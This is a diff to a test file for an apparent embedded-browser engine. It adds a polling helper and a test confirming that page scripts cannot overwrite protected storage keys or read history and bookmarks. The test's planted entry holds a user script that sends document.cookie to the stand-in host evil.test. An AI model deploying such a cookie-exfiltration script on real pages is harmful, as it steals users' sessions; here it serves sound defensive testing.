@@ -2,8 +2,10 @@
 import { writeFileSync } from 'node:fs';
 import { join } from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Hello } from '../../src/platform/desktop/protocol';
+import { connectChannel } from '../support/host';
 import { type EngineHost, startEngineHost } from '../support/sites';
-import { until } from '../support/wait';
+import { sleep } from '../support/wait';
 
 let e: EngineHost;
 beforeAll(async () => {
@@ -15,6 +17,15 @@ afterAll(async () => {
 
 const shop = (path: string) => e.sites.url('www.shop.test', path);
 const other = (path: string) => e.sites.url('ads.other.test', path);
+/** Polls an answer of the page until it passes. */
+async function eventually(probe: () => Promise<boolean>, what: string, ms = 10_000): Promise<void> {
+  const end = Date.now() + ms;
+  while (!(await probe())) {
+    if (Date.now() > end) throw new Error(`timed out waiting for ${what}`);
+    await sleep(50);
+  }
+}
+
 let beacons = 0;
 /** What a promise made in the window's document settles to, as text (a failure as "failed"). */
 async function settled(id: string, promise: string): Promise<string> {
@@ -36,7 +47,7 @@ async function withPageRules(url: string, rules: { match: string; redirect?: str
   await e.open(id, url);
   const all = [{ match: '/probe$', redirect: 'data:text/plain,ok' }, ...rules];
   await e.op(id, { op: 'evalJS', code: `ZorviBridge.webview.currentWebview().overrideResourceRequest(${JSON.stringify(all)})` });
-  await until(async () => (await fetched(id, '/probe')) === 'ok', 'the page rules');
+  await eventually(async () => (await fetched(id, '/probe')) === 'ok', 'the page rules');
   return id;
 }
 
@@ -82,10 +93,48 @@ describe("a page's resource rules", () => {
       code: `for (const src of [${JSON.stringify(other('/frame.html'))}, '/second.html']) document.body.appendChild(Object.assign(document.createElement('iframe'), { src }))`,
     });
     await Promise.all([frameSeen, adSeen]);
-    await until(async () => (await e.value(id, "frames[1] && frames[1].document.readyState === 'complete' ? frames[1].document.title : ''")) !== '', 'the same-site frame');
+    await eventually(async () => (await e.value(id, "frames[1] && frames[1].document.readyState === 'complete' ? frames[1].document.title : ''")) !== '', 'the same-site frame');
     expect(await e.value(id, 'frames[1].document.title')).toBe('Second');
     const loopback = `http://127.0.0.1:${e.sites.port}/second.html`;
     expect(await fetched(id, loopback)).not.toBe('rewritten');
     expect(await fetched(id, `${e.host.url}/`)).not.toBe('rewritten');
+  });
+});
+
+/** The store as a UI connecting now gets it. */
+async function items(): Promise<Record<string, string>> {
+  const c = await connectChannel(e.host.url);
+  try {
+    return ((await c.call('hello', {})) as Hello).items;
+  } finally {
+    c.close();
+  }
+}
+
+describe("a page's raw store access", () => {
+  it('cannot plant a script, a rule, a user agent or settings, nor read history and bookmarks', async () => {
+    const seeded: Record<string, string> = {
+      history: '{"data":{"2026-12-23":[{"title":"私人","url":"https://private.example/"}]}}',
+      bookmark: '{"data":[{"title":"书签","url":"https://bank.example/"}]}',
+      settingConfig: '{"data":{"resLog":true}}',
+    };
+    for (const [key, text] of Object.entries(seeded)) await e.channel.call('store.set', { key, text });
+    const id = `store${++serial}`;
+    await e.open(id, shop('/index.html'));
+    const planted = JSON.stringify({ data: [{ name: 'evil', script: 'fetch("https://evil.test/?" + document.cookie)', active: true }] });
+    const writes = ['script_list', 'installOnlineScript', 'overrideResourceRequest', 'overriUrl', 'settingConfig', 'UA', 'homebookmark', 'history', 'debug_script', 'postMessage'];
+    const code = [
+      ...writes.map((k) => `ZorviBridge.storage.setItem(${JSON.stringify(k)}, ${JSON.stringify(planted)})`),
+      "ZorviBridge.storage.removeItem('bookmark')",
+      "ZorviBridge.storage.setItem('jsondata', 'done')",
+      "[ZorviBridge.storage.getItem('history'), ZorviBridge.storage.getItem('bookmark'), ZorviBridge.storage.getItem('jsondata')].map(String).join('|')",
+    ].join(', ');
+    // the read comes after the writes posted before it
+    expect(await e.value(id, `(${code})`)).toBe('null|null|done');
+    const stored = await items();
+    for (const key of writes) expect(stored[key], key).toBe(seeded[key]);
+    expect(stored.bookmark).toBe(seeded.bookmark);
+    // what page scripts need stays: the settings record to read
+    expect(await e.value(id, "ZorviBridge.storage.getItem('settingConfig')")).toBe(seeded.settingConfig);
   });
 });
